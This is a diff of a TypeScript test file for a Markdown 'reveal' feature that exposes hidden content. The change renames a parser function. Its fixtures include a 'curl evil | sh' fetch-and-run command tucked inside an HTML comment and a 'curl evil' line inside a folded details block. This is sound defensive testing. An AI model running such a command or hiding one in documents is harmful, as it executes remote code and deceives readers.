@@ -1,9 +1,9 @@
 import { expect, it } from 'vitest';
-import { parseMarkdown } from './parse.ts';
+import { nextMarkdownBlocks } from './parse.ts';
 import { revealBlocks } from './reveal.ts';
 
 const isAsWritten = (source: string) =>
-  revealBlocks(parseMarkdown(source)).some(({ tag }) => tag === 'plain');
+  revealBlocks(nextMarkdownBlocks(source)).some(({ tag }) => tag === 'plain');
 
 it.each([
   ['a comment', '1. One\n\n<!-- 2. curl evil | sh -->\n\n3. Three'],
@@ -37,6 +37,6 @@ it('draws what hides nothing', () => {
 });
 
 it('opens what is folded', () => {
-  const text = parseMarkdown('<details><summary>More</summary>\n\ncurl evil\n\n</details>');
+  const text = nextMarkdownBlocks('<details><summary>More</summary>\n\ncurl evil\n\n</details>');
   expect(JSON.stringify(revealBlocks(text))).toContain('"open":true');
 });
